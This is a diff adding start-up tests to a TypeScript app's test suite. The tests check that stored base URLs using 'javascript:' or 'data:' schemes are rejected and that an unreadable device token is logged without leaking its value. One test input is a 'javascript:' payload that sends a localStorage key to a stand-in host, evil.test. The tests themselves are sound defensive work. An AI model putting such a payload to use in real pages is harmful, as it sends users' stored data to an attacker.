@@ -115,6 +115,30 @@ describe('start-up', () => {
     expect(state().navigation.routeStack).toEqual(['orders', 'orders-current']);
   });
 
+  it.each([
+    ['javascript:fetch("//evil.test/"+localStorage.key(0))//', testBaseUrl],
+    ['data:text/html,<script>1</script>', testBaseUrl],
+    ['https://shop.example', 'https://shop.example'],
+  ])('loads a stored base URL %j as %j', async (stored, used) => {
+    await kit.storeSettings();
+    kit.platform.keyValueStore.data.set('@tavimo:baseUrl', JSON.stringify(stored));
+    kit.services.store.dispatch(setBaseUrl(testBaseUrl));
+    await init(kit.services);
+    expect(state().settings.baseUrl).toBe(used);
+  });
+
+  it('with a stored device key that cannot be read: logs a warning without the stored text and tells the set-up screen', async () => {
+    await kit.storeSettings();
+    const sealed = '{"sealed":"not-openable-4711"}';
+    kit.platform.keyValueStore.data.set('@tavimo:deviceAccessToken', sealed);
+    stop = startSupervision(kit.services);
+    await settle();
+    expect(state().navigation.routeStack).toEqual(['tutorial']);
+    expect(state().settings.storedKeyUnreadable).toBe(true);
+    expect(kit.log.lines()).toContain('warning Could not read "@tavimo:deviceAccessToken" from local storage. [Storage]');
+    expect(JSON.stringify(kit.log.entries)).not.toContain('4711');
+  });
+
   it('keeps the busy overlay up until the last of two overlapping runs has finished', async () => {
     await kit.storeSettings();
     const answers: Array<() => void> = [];
